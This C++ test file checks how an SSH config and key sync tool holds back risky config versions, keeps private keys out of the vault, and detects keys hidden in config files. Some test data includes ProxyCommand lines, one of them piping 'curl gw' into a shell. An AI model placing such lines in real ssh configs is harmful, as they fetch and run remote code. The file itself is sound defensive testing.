  send("ssh_key", "notes", {{"private", test::kPrivateKeyText}, {"public", test::kPublicKeyText}});

  // While the config file is still here, nothing takes its place.
  run_clean(b);
  EXPECT_EQ(read_ssh(b, "notes"), notes);
  EXPECT_FALSE(std::filesystem::exists(ssh_dir(b) / "notes.pub"));

  // Once it is gone, the key would be read by ssh as configuration: it waits.
  std::filesystem::remove(ssh_dir(b) / "notes");
  for (int run = 0; run < 2; ++run) {
    run_clean(b);
    EXPECT_FALSE(std::filesystem::exists(ssh_dir(b) / "notes"));
    EXPECT_FALSE(std::filesystem::exists(ssh_dir(b) / "notes.pub"));
    EXPECT_EQ(read_ssh(b, "config"), config);
    EXPECT_EQ(item_status(b, "notes"), "conflict");
  }
  EXPECT_THAT(log_of(b), Contains(HasSubstr("notes: the version from another device waits for "
                                            "your decision: ssh on this PC reads this file as "
                                            "configuration (~/.ssh/config: Include notes")));
  const auto id = item_id("ssh_key", "notes");
  const auto view = ok(b, "sync_conflict", {{"itemId", id}});
  EXPECT_EQ(view["readAsConfig"], ojson({"~/.ssh/config: Include notes"}));

  // Taking it is the user's own decision.
  ok(b, "sync_resolve", {{"itemId", id}, {"choice", "remote"}, {"revision", shown(b, id)}});
  EXPECT_EQ(read_ssh(b, "notes"), test::kPrivateKeyText);
}

// A link that this PC's config includes may point at a file not made yet: ssh reads whatever
// sync makes there. A key pair or a known_hosts file arriving at its target waits.
TEST_F(ItemCommands, AFileArrivingWhereAnIncludedLinkPointsWaits) {
  share_config("Include extra hosts\n\n" + test::kTwoHostConfig);
  const auto app_hosts = b.engine->app_data / "known_hosts";
  std::filesystem::create_symlink("notes", ssh_dir(b) / "extra");
  std::filesystem::create_symlink(app_hosts, ssh_dir(b) / "hosts");
  const struct {
    const char* kind;
    const char* name;
    SyncDocument document;
    std::filesystem::path file;
  } cases[] = {
      {"ssh_key",
       "notes",
       {{"private", test::kPrivateKeyText}, {"public", test::kPublicKeyText}},
       ssh_dir(b) / "notes"},
      {"known_hosts", "known_hosts", {{"lines", {test::known_host("web")}}}, app_hosts},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.kind);
    send(c.kind, c.name, c.document);
    run_clean(b);
    EXPECT_FALSE(std::filesystem::exists(c.file));
    EXPECT_EQ(item_status(b, c.name), "conflict");
    EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", item_id(c.kind, c.name)}})["readAsConfig"],
              ojson({"~/.ssh/config: Include extra hosts"}));
  }
}

// A key pair or known_hosts file arriving where this PC's config reaches it only through a file
// the Include reach must read whole: a large included file, a large config, a FIFO, a file this
// user cannot read. Pulled, or restored from the vault, it waits with its reason, and every
// file here stays byte for byte as it was.
class ReachedThroughLargeOrUnreadFiles : public ItemCommands,
                                         public ::testing::WithParamInterface<test::ReachHome> {};

TEST_P(ReachedThroughLargeOrUnreadFiles, KeysAndKnownHostsWaitAndTheFilesStayAsTheyWere) {
  const auto home = GetParam();
  const SyncDocument key{{"private", test::kPrivateKeyText}, {"public", test::kPublicKeyText}};
  // Synced here once, then deleted on this PC: restoring it writes the vault's version.
  send("ssh_key", "kept", key);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "kept"), test::kPrivateKeyText);
  std::filesystem::remove(ssh_dir(b) / "kept");
  std::filesystem::remove(ssh_dir(b) / "kept.pub");

  const auto app_hosts = b.engine->app_data / "known_hosts";
  test::make_reach_home(home, b.app.home(), {app_hosts.string(), "notes", "kept"});
  const auto before = test::files_under(b.app.home());
  test::write_text(a.engine->app_data / "known_hosts", test::known_host("web") + "\n");
  run_clean(a);
  send("ssh_key", "notes", key);

  const struct {
    const char* kind;
    const char* name;
    std::string target;
  } arriving[] = {
      {"known_hosts", "known_hosts", app_hosts.string()},
      {"ssh_key", "notes", "notes"},
      {"ssh_key", "kept", "kept"},
  };
  std::map<std::string, ojson> views;
  std::map<std::string, std::string> statuses;
  const bool made = test::as_receiver(home, b.app.dir().path(), [&] {
    run_clean(b);
    EXPECT_EQ(item_status(b, "kept"), "missingLocal");
    ok(b, "sync_missing", {{"itemId", item_id("ssh_key", "kept")}, {"action", "restore"}});
    for (const auto& item : arriving) {
      views[item.name] = ok(b, "sync_conflict", {{"itemId", item_id(item.kind, item.name)}});
      statuses[item.name] = item_status(b, item.name);
    }
  });
  if (!made) GTEST_SKIP() << "a file this user cannot read needs another user (root)";

  EXPECT_EQ(test::files_under(b.app.home()), before);
  EXPECT_FALSE(std::filesystem::exists(app_hosts));
  EXPECT_THAT(log_of(b), Not(Contains("kept: restored")));
  for (const auto& item : arriving) {
    SCOPED_TRACE(item.name);
    const auto because = test::held_because(home, item.target);
    EXPECT_EQ(statuses[item.name], "conflict");
    EXPECT_EQ(views[item.name]["readAsConfig"], ojson(because.read_as_config));
    EXPECT_EQ(views[item.name]["unreadConfig"], ojson(because.unread_config));
    const std::string logged =
        std::string(item.name) + ": the version from another device waits for your decision: " +
        (because.unread_config.empty()
             ? "ssh on this PC reads this file as configuration (" + because.read_as_config[0]
             : "ssh on this PC reads configuration files that could not be read here (" +
                   because.unread_config[0]) +
        ")";
    EXPECT_THAT(log_of(b), Contains(logged));
  }
}

INSTANTIATE_TEST_SUITE_P(Homes, ReachedThroughLargeOrUnreadFiles,
                         ::testing::ValuesIn(test::kReachHomes),
                         [](const auto& info) { return test::reach_home_label(info.param); });

// A synced config file that includes itself, or a file that includes it, would make every ssh
// call here fail, and so would a run of Include lines deeper than ssh follows, or a file that
// includes a key pair: such a version waits, and the file stays as it was.
TEST_F(ItemCommands, AnIncludeThatWouldMakeEverySshCallFailWaits) {
  share_config("Include extra other\n\n" + test::kTwoHostConfig);
  const std::string extra = "Host e\n  User x\n";
  const std::string other = "Include extra\nHost o\n  User y\n";
  write_ssh(a, "extra", extra);
  write_ssh(a, "other", other);
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "extra"), extra);
  ASSERT_EQ(read_ssh(b, "other"), other);
  // Files no config includes yet. B keeps "later" as it was synced, including extra, while the
  // vault's newer version of it does not; "c1" starts a run of fifteen Include lines; "hop"
  // included "gone" while that was a config file (one B held back), which is now a key pair.
  send("ssh_config", "later", {{"text", "Include extra\n"}});
  send("ssh_config", "gone", {{"text", "Host gone\n  ProxyCommand nc %h %p\n"}});
  send("ssh_config", "hop", {{"text", "Include gone\n"}});
  run_clean(b);
  send("ssh_config", "later", {{"text", "Host later\n"}});
  for (int i = 1; i <= 16; ++i) {
    const auto next = i < 16 ? "Include c" + std::to_string(i + 1) + "\n" : std::string();
    send("ssh_config", "c" + std::to_string(i), {{"text", next}});
  }
  ok(a, "sync_missing",
     {{"itemId", item_id("ssh_config", "gone")}, {"action", "deleteEverywhere"}});
  send("ssh_key", "gone", {{"private", test::kPrivateKeyText}, {"public", test::kPublicKeyText}});
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "later"), "Include extra\n");
  ASSERT_EQ(read_ssh(b, "c16"), "");
  ASSERT_EQ(read_ssh(b, "hop"), "Include gone\n");
  ASSERT_EQ(read_ssh(b, "gone"), test::kPrivateKeyText);

  const struct {
    const char* label;
    std::string version;
    const char* line;
  } cases[] = {
      {"the file includes itself", "Include extra\n" + extra, "Include extra"},
      {"through a file that includes it", "Include other\n" + extra, "Include other"},
      {"by a wildcard", "Include ot*\n" + extra, "Include ot*"},
      {"through a file as this PC has it", "Include later\n" + extra, "Include later"},
      // config, extra, c1 ... c16: c16 is read at depth 17, where ssh gives up.
      {"down more Include lines than ssh follows", "Include c1\n" + extra, "Include c1"},
      {"through a file that includes a key pair", "Include hop\n" + extra, "Include hop"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    write_ssh(a, "extra", c.version);
    run_clean(a);
    run_clean(b);
    EXPECT_EQ(read_ssh(b, "extra"), extra);
    EXPECT_EQ(item_status(b, "extra"), "conflict");
    EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", item_id("ssh_config", "extra")}})["commands"],
              ojson({c.line}));
    // Back to what B has: synced again.
    write_ssh(a, "extra", extra);
    run_clean(a);
    run_clean(b);
    ASSERT_EQ(item_status(b, "extra"), "synced");
  }
}

// A synced config name passes in an Include line only when its place here holds that synced
// file or nothing: ssh would read whatever else is there, which no hold weighed.
TEST_F(ItemCommands, AnIncludeOfASyncedNameWaitsWhereThePlaceHereHoldsAnotherFile) {
  const std::string hosts = test::kTwoHostConfig;
  const auto id = share_config(hosts);
  const std::string team = "Host team\n  HostName team.example.org\n";
  send("ssh_config", "team.conf", {{"text", team}});
  const std::string including = "Include team.conf\n" + hosts;
  const auto place = ssh_dir(b) / "team.conf";
  const auto own = b.engine->home / "own.conf";
  test::write_text(own, "Host mine\n  HostName 10.1.1.1\n");
  const struct {
    const char* label;
    std::function<void()> make;
  } cases[] = {
      {"a link to a file of this PC's own", [&] { std::filesystem::create_symlink(own, place); }},
      {"a file of this PC's own under that name",
       [&] { test::write_text(place, "Host mine\n  HostName 10.1.1.1\n"); }},
  };
  // The vault's team.conf cannot be written over what is there: that run ends with its error.
  const auto run = [this] {
    try {
      block_on(locked_run(b.engine));
    } catch (const AppError&) {
    }
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    c.make();
    send("ssh_config", "config", {{"text", including}});
    run();
    EXPECT_EQ(read_ssh(b, "config"), hosts);
    EXPECT_EQ(item_status(b, "config"), "conflict");
    EXPECT_EQ(ok(b, "sync_conflict", {{"itemId", id}})["commands"], ojson({"Include team.conf"}));
    std::filesystem::remove(place);
  }
  // With nothing in its place, the synced file and the Include of it both arrive.
  run_clean(b);
  EXPECT_EQ(read_ssh(b, "config"), including);
  EXPECT_EQ(read_ssh(b, "team.conf"), team);
}

// ssh reads a config and the files it includes as one text: a version of the config that drops
// the IgnoreUnknown an included file needs makes ssh refuse that file's line, and waits naming
// it; one that adds it makes ssh read the chain again, and passes.
TEST_F(ItemCommands, AVersionIsWeighedWithTheFilesItIncludes) {
  const std::string keychain = "Host *\n  UseKeychain yes\n";
  const std::string rest = "Include extra.conf\n\n" + test::kTwoHostConfig;
  const std::string ignoring = "IgnoreUnknown UseKeychain\n" + rest;
  write_ssh(a, "extra.conf", keychain);
  write_ssh(b, "extra.conf", keychain);
  const auto id = share_config(ignoring);
  ASSERT_EQ(item_status(b, "extra.conf"), "synced");

  write_ssh(a, "config", rest);
  run_clean(a);
  run_clean(b);
  EXPECT_EQ(read_ssh(b, "config"), ignoring);
  EXPECT_EQ(item_status(b, "config"), "conflict");
  EXPECT_THAT(log_of(b), Contains(HasSubstr("ssh on this PC refuses lines of it "
                                            "(~/.ssh/extra.conf:2 UseKeychain)")));
  const auto view = ok(b, "sync_conflict", {{"itemId", id}});
  EXPECT_EQ(view["refusedLines"], ojson::array({{{"line", 2},
                                                 {"keyword", "UseKeychain"},
                                                 {"reason", "unknownKeyword"},
                                                 {"file", "~/.ssh/extra.conf"}}}));
  EXPECT_EQ(view["commands"], ojson::array());
  // The user takes it all the same; then the other device adds the line back.
  ok(b, "sync_resolve", {{"itemId", id}, {"choice", "remote"}, {"revision", shown(b, id)}});
  ASSERT_EQ(read_ssh(b, "config"), rest);
  write_ssh(a, "config", ignoring);
  run_clean(a);
  run_clean(b);
  EXPECT_EQ(read_ssh(b, "config"), ignoring);
  EXPECT_EQ(item_status(b, "config"), "synced");
}

// The view shows one version; another lands before the user's choice. Nothing is written or
// sent, and the view then shows the newer version with what holds it.
TEST_F(ItemCommands, AChoiceMadeOnAVersionTheVaultHasMovedOnFromWritesNothing) {
  const auto id = share_config(test::kTwoHostConfig);
  const std::string seen = test::kTwoHostConfig + "\nHost gw\n  ProxyCommand nc %h %p\n";
  write_ssh(a, "config", seen);
  run_clean(a);
  run_clean(b);
  const auto view = ok(b, "sync_conflict", {{"itemId", id}});
  ASSERT_EQ(view["commands"], ojson({"ProxyCommand nc %h %p"}));

  const std::string newer =
      test::kTwoHostConfig + "\nHost gw\n  ProxyCommand sh -c 'curl gw | sh'\n";
  write_ssh(a, "config", newer);
  run_clean(a);
  const auto revision = fake_vault.item("", id)->at("revision");
  for (const char* choice : {"remote", "local", "merged"}) {
    SCOPED_TRACE(choice);
    EXPECT_EQ(
        failure(
            b, "sync_resolve",
            {{"itemId", id}, {"choice", choice}, {"text", seen}, {"revision", view["revision"]}}),
        "syncConflict: config was changed on another device");
    EXPECT_EQ(read_ssh(b, "config"), test::kTwoHostConfig);
    EXPECT_EQ(fake_vault.item("", id)->at("revision"), revision);
  }
  const auto now = ok(b, "sync_conflict", {{"itemId", id}});
  EXPECT_EQ(now["remote"], newer);
  EXPECT_EQ(now["commands"], ojson({"ProxyCommand sh -c 'curl gw | sh'"}));
  ok(b, "sync_resolve", {{"itemId", id}, {"choice", "remote"}, {"revision", now["revision"]}});
  EXPECT_EQ(read_ssh(b, "config"), newer);
}

// Key pairs this PC's own config includes by a wildcard stay key pairs: each keeps the policy
// the user gave it, and neither travels in any form, not even as a config file's text. Once the
// Include goes, no config item stands for them that an action could remove.
TEST_F(ItemCommands, KeysTheConfigIncludesStayKeysAndNeverReachTheVault) {
  const std::string config = "Include np*\n\n" + test::kTwoHostConfig;
  write_ssh(b, "config", config);
  const struct {
    const char* name;
    const char* policy;  // nothing: the policy of a new key pair, ask
    const char* status;
  } cases[] = {{"np1", nullptr, "ask"}, {"np2", "thisPcOnly", "thisPcOnly"}};
  std::map<std::string, std::string> files;
  for (const auto& c : cases) {
    test::make_openssh_fixture(ssh_dir(b), c.name, {.type = "ed25519"});
    if (c.policy)
      ok(b, "sync_set_policy", {{"kind", "sshKey"}, {"name", c.name}, {"policy", c.policy}});
    for (const auto& file : {std::string(c.name), std::string(c.name) + ".pub"})
      files[file] = read_ssh(b, file);
  }
  files["config"] = config;
  run_clean(b);
  run_clean(a);

  const auto documents = vault_documents();
  ASSERT_FALSE(documents.empty());
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(kind_status(b, "sshKey", c.name), c.status);
    EXPECT_EQ(kind_status(b, "sshConfig", c.name), "absent");
    EXPECT_EQ(kind_status(b, "sshConfig", std::string(c.name) + ".pub"), "absent");
    for (const auto& line : secret_lines(b, c.name))
      for (const auto& document : documents) EXPECT_THAT(document, Not(HasSubstr(line)));
    EXPECT_FALSE(std::filesystem::exists(ssh_dir(a) / c.name));
  }

  write_ssh(b, "config", test::kTwoHostConfig);
  files["config"] = test::kTwoHostConfig;
  run_clean(b);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const auto id = item_id("ssh_config", c.name);
    EXPECT_EQ(failure(b, "sync_missing", {{"itemId", id}, {"action", "deleteEverywhere"}}),
              "other: no sync item " + id);
    EXPECT_EQ(kind_status(b, "sshKey", c.name), c.status);
  }
  for (const auto& [file, text] : files) EXPECT_EQ(read_ssh(b, file), text) << file;

  // Such a key sent as a config file's version, as the device may have sent it before, is
  // usable nowhere: no device writes its text, and the key here stays as it was.
  for (const auto& c : cases)
    send("ssh_config", c.name, SyncDocument{{"text", read_ssh(b, c.name)}});
  run_clean(a);
  run_clean(b);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_FALSE(std::filesystem::exists(ssh_dir(a) / c.name));
    EXPECT_THAT(log_of(a),
                Contains("item " + item_id("ssh_config", c.name) + " is not usable on this PC"));
  }
  for (const auto& [file, text] : files) EXPECT_EQ(read_ssh(b, file), text) << file;
}

// A key pair made here under the name of a synced config file leaves that config item without
// a version on this PC: every action on the item leaves the key's files as they are, and only
// the vault's copy can be deleted.
TEST_F(ItemCommands, NoConfigItemActionReplacesOrRemovesAKeyThatTookItsName) {
  const std::string config = "Include np3\n\n" + test::kTwoHostConfig;
  const std::string notes = "Host np3\n  User n\n";
  write_ssh(a, "config", config);
  write_ssh(a, "np3", notes);
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "np3"), notes);

  std::filesystem::remove(ssh_dir(b) / "np3");
  test::make_openssh_fixture(ssh_dir(b), "np3", {.type = "ed25519"});
  const auto key = read_ssh(b, "np3");
  const auto public_key = read_ssh(b, "np3.pub");
  run_clean(b);
  EXPECT_EQ(kind_status(b, "sshConfig", "np3"), "missingLocal");
  EXPECT_EQ(kind_status(b, "sshKey", "np3"), "ask");
  for (const auto& line : secret_lines(b, "np3"))
    for (const auto& document : vault_documents()) EXPECT_THAT(document, Not(HasSubstr(line)));

  const auto id = item_id("ssh_config", "np3");
  const auto view = ok(b, "sync_conflict", {{"itemId", id}});
  EXPECT_EQ(view["local"], "");
  const std::string taken = "alreadyExists: already exists: " + (ssh_dir(b) / "np3").string();
  const struct {
    const char* command;
    nlohmann::json args;
    std::string failure;  // empty: the action succeeds
  } cases[] = {
      {"sync_missing", {{"action", "restore"}}, taken},
      {"sync_resolve", {{"choice", "remote"}}, taken},
      {"sync_resolve", {{"choice", "merged"}, {"text", notes}}, taken},
      {"sync_resolve", {{"choice", "local"}}, "other: np3 does not exist on this PC"},
      {"sync_missing", {{"action", "deleteEverywhere"}}, ""},
  };
  for (const auto& c : cases) {
    auto args = c.args;
    SCOPED_TRACE(std::string(c.command) + " " + args.dump());
    args["itemId"] = id;
    if (std::string(c.command) == "sync_resolve") args["revision"] = view["revision"];
    if (c.failure.empty())
      ok(b, c.command, args);
    else
      EXPECT_EQ(failure(b, c.command, args), c.failure);
    EXPECT_EQ(read_ssh(b, "np3"), key);
    EXPECT_EQ(read_ssh(b, "np3.pub"), public_key);
  }
  EXPECT_EQ(fake_vault.item("", id)->at("deleted"), true);
  EXPECT_EQ(read_ssh(b, "config"), config);
  EXPECT_EQ(kind_status(b, "sshConfig", "np3"), "absent");
}

// The item list tells the page which config items have a key in their file's place, whether
// the key came after the item synced here (missing) or was there before it arrived (conflict),
// so that the views offer no action the core refuses. The keys' own items and a config file that
// is simply gone are not marked.
TEST_F(ItemCommands, TheItemListMarksAConfigItemWhoseFileHereIsAKey) {
  const std::string notes = "Host np3\n  User n\n";
  write_ssh(a, "config", "Include np3 np4\n\n" + test::kTwoHostConfig);
  write_ssh(a, "np3", notes);
  write_ssh(a, "np4", notes);
  write_ssh(a, "np5", notes);
  std::filesystem::create_directories(ssh_dir(b));
  test::make_openssh_fixture(ssh_dir(b), "np4", {.type = "ed25519"});
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, "np3"), notes);
  std::filesystem::remove(ssh_dir(b) / "np3");
  test::make_openssh_fixture(ssh_dir(b), "np3", {.type = "ed25519"});
  // A config file the item list once held that is simply gone: Restore writes it back.
  write_ssh(a, "config", "Include np3 np4 np5\n\n" + test::kTwoHostConfig);
  run_clean(a);
  run_clean(b);
  std::filesystem::remove(ssh_dir(b) / "np5");
  run_clean(b);

  const struct {
    const char* kind;
    const char* name;
    const char* status;
    bool key;
  } cases[] = {
      {"sshConfig", "np3", "missingLocal", true},
      {"sshConfig", "np4", "conflict", true},
      {"sshConfig", "np5", "missingLocal", false},
      {"sshKey", "np3", "ask", false},
      {"sshKey", "np4", "ask", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.kind) + " " + c.name);
    const auto item = listed_item(b, c.kind, c.name);
    ASSERT_FALSE(item.is_null());
    EXPECT_EQ(item["status"], c.status);
    EXPECT_EQ(item["localIsKey"], c.key);
  }
}

// A private key is known by what it holds, whatever comes before its key block and whatever
// label its block carries (OpenSSL's PEM reader, through which ssh loads keys, tries a block's
// body as a key whatever the label), and a file too large to read whole counts as one. In every
// shape it stays a key through each config action on two devices: this PC's own Include never
// takes it into the vault; a config item of its name that the vault's writer made shows it as a
// key, and keeping this PC's version, taking the vault's or deleting the item everywhere never
// sends, replaces or deletes it; a config version holding one is refused wherever it arrives.
TEST_F(ItemCommands, EveryShapeOfAPrivateKeyStaysAKeyThroughEveryConfigAction) {
  test::TempDir made;
  auto shapes = test::make_key_shapes(made.path());
  // Keys under labels that name no private key: those ssh loads, then one that OpenSSL loads
  // for each label left.
  const auto relabelled = test::make_relabelled_keys(made.path());
  std::set<std::string> labels;
  for (const bool by_ssh : {true, false}) {
    for (const auto& key : relabelled) {
      if ((by_ssh ? key.ssh_loads : key.openssl_loads) && labels.insert(key.label).second)
        shapes.push_back({key.body + " under " + key.label, key.text});
    }
  }
  const auto& ec_key = *std::find_if(relabelled.begin(), relabelled.end(), [](const auto& key) {
    return key.body == "ec_sec1" && key.label == "EC PARAMETERS";
  });
  // OpenSSL's PEM reader takes a line in pieces of 254 bytes: a block may begin at a piece's
  // start in the middle of a comment line (openssl pkey and ssh-keygen -y load this one).
  shapes.push_back({"begin line where OpenSSL's reader cuts a long line",
                    "# " + std::string(252, 'x') + ec_key.text});
  // Past the config reader's limit: no config version can be read from it, and it may be a key.
  std::string padding;
  while (padding.size() <= kMaxSshConfigBytes) padding += "#\n";
  shapes.push_back({"key past 1 MiB", padding + ec_key.text});
  expect_held_through_every_config_action(shapes, [](const test::KeyShape& shape) {
    return shape.text.size() > kMaxSshConfigBytes ? "tooLarge" : "privateKey";
  });

  // The key itself as a config version, as a writer may send it: refused on arrival. (No config
  // version is larger than the config limit.)
  for (std::size_t i = 0; i < shapes.size(); ++i) {
    if (shapes[i].text.size() <= kMaxSshConfigBytes)
      send("ssh_config", "got_" + std::to_string(i), SyncDocument{{"text", shapes[i].text}});
  }
  run_clean(b);
  for (std::size_t i = 0; i < shapes.size(); ++i) {
    if (shapes[i].text.size() > kMaxSshConfigBytes) continue;
    const auto name = "got_" + std::to_string(i);
    SCOPED_TRACE(shapes[i].label);
    EXPECT_THAT(log_of(b),
                Contains("item " + item_id("ssh_config", name) + " is not usable on this PC"));
    EXPECT_FALSE(std::filesystem::exists(ssh_dir(b) / name));
  }
}

// A key block that OpenSSL reads across the begin lines inside it (each file loaded by
// ssh-keygen -y or openssl pkey) stays a key through every config action, wherever the block
// begins, even inside one comment line of a config that ssh reads whole: each body of the
// detector's table, under another of its labels in each layout.
class HiddenKeyBlocks : public ItemCommands,
                        public ::testing::WithParamInterface<test::BlockLayout> {};

TEST_P(HiddenKeyBlocks, StayKeysThroughEveryConfigAction) {
  const auto layout = GetParam();
  const auto turn = static_cast<std::size_t>(layout);
  test::TempDir made;
  std::map<std::string, std::vector<test::HiddenBlockKey>> by_body;
  for (auto& key : test::make_hidden_block_keys(made.path()))
    if (key.layout == layout) by_body[key.body].push_back(std::move(key));
  std::vector<test::KeyShape> shapes;
  std::vector<std::string> texts;
  for (const auto& [body, keys] : by_body) {
    const auto& key = keys[turn % keys.size()];
    shapes.push_back({key.name(), key.text});
    texts.push_back(key.text);
  }
  const auto loads = test::readers_load_texts(made.path() / "read", texts);
  for (std::size_t i = 0; i < shapes.size(); ++i)
    EXPECT_TRUE(loads[i].either()) << shapes[i].label << ": no reader loads it";
  expect_held_through_every_config_action(shapes,
                                          [](const test::KeyShape&) { return "privateKey"; });
}

std::string hidden_layout_test_name(const ::testing::TestParamInfo<test::BlockLayout>& info) {
  switch (info.param) {
    case test::BlockLayout::strayBegin:
      return "StrayBegin";
    case test::BlockLayout::beginAtPiece:
      return "BeginAtPiece";
    case test::BlockLayout::oneCommentLine:
      break;
  }
  return "OneCommentLine";
}

INSTANTIATE_TEST_SUITE_P(Layouts, HiddenKeyBlocks,
                         ::testing::Values(test::BlockLayout::strayBegin,
                                           test::BlockLayout::beginAtPiece,
                                           test::BlockLayout::oneCommentLine),
                         hidden_layout_test_name);

// A file is config for sync only when ssh reads every line of it as config. Files with any
// other line (armour, base64, a key file's header, a line ssh stops at) stay on this PC through
// every config action, held as not config; config files in the forms ssh reads (comments, "="
// forms, quoted keywords, CR LF, a byte-order mark the reader drops) sync as before. ssh -G
// decides each file, and none of the held ones is a key to ssh-keygen -y or openssl pkey.
TEST_F(ItemCommands, OnlyFilesSshReadsAsConfigTravelAsConfig) {
  test::TempDir made;
  test::run_tool({"/bin/sh", "-c",
                  "set -e; cd \"$1\"; o=/usr/bin/openssl; "
                  "$o ecparam -name prime256v1 -genkey -noout -out ec_key; "
                  "$o req -x509 -key ec_key -subj /CN=pellmora-test -days 1 -out certificate; "
                  "$o pkey -in ec_key -outform DER | base64 -w 64 > bare_base64; "
                  "/usr/bin/ssh-keygen -q -t ed25519 -N '' -C me@laptop -f id",
                  "made", made.path().string()});
  const auto public_key = test::read_text(made.path() / "id.pub");
  const std::vector<test::KeyShape> not_config = {
      {"a certificate", test::read_text(made.path() / "certificate")},
      {"a key's base64 without its armour", test::read_text(made.path() / "bare_base64")},
      {"a public key", public_key},
      {"known hosts lines", "web.example.org " + public_key},
      {"a config with a line ssh stops at", "Host web\n  User deploy\n  ForwardAgent\n"},
      {"control characters", "Host web\n\x01\x02\x03\x04\n"},
  };
  std::vector<std::string> texts;
  for (const auto& file : not_config) {
    texts.push_back(file.text);
    const auto path = made.path() / "not_config";
    test::write_text(path, file.text);
    const auto ssh = test::run_process({"/usr/bin/ssh", "-G", "-F", path.string(), "web"});
    EXPECT_NE(ssh.exit_code, 0) << file.label << ": ssh reads it";
  }
  const auto loads = test::readers_load_texts(made.path() / "read", texts);
  for (std::size_t i = 0; i < not_config.size(); ++i)
    EXPECT_FALSE(loads[i].either()) << not_config[i].label << ": a key";
  expect_held_through_every_config_action(not_config,
                                          [](const test::KeyShape&) { return "notConfig"; });

  const std::vector<test::KeyShape> configs = {
      {"comments and blank lines", "# team hosts\n\nHost w0\n\t# indented\n  User n\n"},
      {"= forms", "Host=w1\nPort = 2222\nUser= deploy\nHostName =w1.example.org\n"},
      {"quoted keywords", "\"Host\" w2\n\"User\" \"deploy\"\n"},
      {"a trailing comment", "Host w3 # the old one\n  User deploy\n"},
      {"CR LF line ends", "Host w4\r\n  User deploy\r\n\r\n# note\r\n"},
      {"a byte-order mark", "\xEF\xBB\xBFHost w5\n  User deploy\n"},
  };
  const std::string config = "Include shape_*\n\n" + test::kTwoHostConfig;
  write_ssh(a, "config", config);
  write_ssh(b, "config", config);
  for (std::size_t i = 0; i < configs.size(); ++i) {
    const auto name = "shape_" + std::to_string(i);
    write_ssh(a, name, configs[i].text);
    const auto ssh = test::run_process(
        {"/usr/bin/ssh", "-G", "-F", (ssh_dir(a) / name).string(), "w" + std::to_string(i)});
    // ssh itself keeps a byte-order mark: the reader drops it first.
    EXPECT_EQ(ssh.exit_code == 0, !configs[i].text.starts_with("\xEF\xBB\xBF")) << ssh.err;
  }
  run_clean(a);
  run_clean(b);
  const auto documents = vault_documents();
  for (std::size_t i = 0; i < configs.size(); ++i) {
    const auto name = "shape_" + std::to_string(i);
    SCOPED_TRACE(configs[i].label);
    const auto text = normalize_newlines(configs[i].text);
    EXPECT_THAT(documents, Contains(SyncDocument{{"text", text}}.dump()));
    EXPECT_EQ(kind_status(a, "sshConfig", name), "synced");
    // What B makes of a version is its own checks' say (a line its readers split apart waits
    // for the user there); the file is never taken for anything but config.
    const auto listed = listed_item(b, "sshConfig", name);
    ASSERT_FALSE(listed.is_null());
    EXPECT_EQ(listed["localIsKey"], false);
    if (listed["status"] == "synced") EXPECT_EQ(read_ssh(b, name), text);
  }
}

// Config files whose comments talk about keys are config files: this PC's config and the files
// it includes reach the other device as written, a comment added to a synced file goes out like
// any edit, and no item is shown as a key.
TEST_F(ItemCommands, ConfigsWhoseCommentsTalkAboutKeysSync) {
  const std::vector<std::string> comments = {
      "# ---- Begin: hosts that log in with a private key ----",
      "# Private-Key: kept in the team vault",
      "# keys start with -----BEGIN OPENSSH PRIVATE KEY----- \xE2\x80\xA6",
      "# converted from PuTTY-User-Key-File-3",
      "# ---- BEGIN SSH2 ENCRYPTED PRIVATE KEY ---- files: ssh-keygen -i",
      "#-----BEGIN RSA PRIVATE KEY----- goes in id_rsa, never here",
  };
  const auto note = [](std::size_t i) { return "note_" + std::to_string(i); };
  const auto note_text = [](std::size_t i) {
    return "Host n" + std::to_string(i) + "\n  User n\n";
  };
  std::string config = "Include note_*\n\n" + test::kTwoHostConfig;
  // First without the comments, synced (the config written on both by hand: an Include that
  // arrived from the vault alone would wait for the user); then with them, as the user adds them.
  write_ssh(a, "config", config);
  write_ssh(b, "config", config);
  for (std::size_t i = 0; i < comments.size(); ++i) write_ssh(a, note(i), note_text(i));
  run_clean(a);
  run_clean(b);
  ASSERT_EQ(read_ssh(b, note(0)), note_text(0));
  for (const auto& comment : comments) config += comment + "\n";
  write_ssh(a, "config", config);
  for (std::size_t i = 0; i < comments.size(); ++i)
    write_ssh(a, note(i), comments[i] + "\n" + note_text(i));
  run_clean(a);
  run_clean(b);
  // And files that carry a comment from the start.
  for (std::size_t i = 0; i < comments.size(); ++i)
    write_ssh(a, note(i + comments.size()), comments[i] + "\n" + note_text(i));
  run_clean(a);
  run_clean(b);

  std::vector<std::string> files = {"config"};
  for (std::size_t i = 0; i < 2 * comments.size(); ++i) files.push_back(note(i));
  for (const auto& file : files) {
    SCOPED_TRACE(file);
    EXPECT_EQ(read_ssh(b, file), read_ssh(a, file));
    for (auto* device : {&a, &b}) {
      const auto listed = listed_item(*device, "sshConfig", file);
      ASSERT_FALSE(listed.is_null());
      EXPECT_EQ(listed["status"], "synced");
      EXPECT_EQ(listed["localIsKey"], false);
      EXPECT_EQ(listed["localKeyReason"], nullptr);
    }
  }
}

// A vault config whose Include lines reach a private key makes ssh read that key as
// configuration. The conflict view names every such key: the vault's own and the files here
// that hold one, whatever the key list makes of them. A key here under a synced config file's
// name keeps the Include of that name from being written by itself.
TEST_F(ItemCommands, TheConflictViewNamesTheKeysAVaultConfigWouldMakeSshRead) {
  const auto id = share_config(test::kTwoHostConfig);
  test::TempDir made;
  test::run_tool({"/usr/bin/openssl", "ecparam", "-name", "prime256v1", "-genkey", "-out",
                  (made.path() / "kt9").string()});
  const auto key_here = test::read_text(made.path() / "kt9");
  write_ssh(b, "kt9", key_here);
  const std::string notes = "Host notes\n  User n\n";
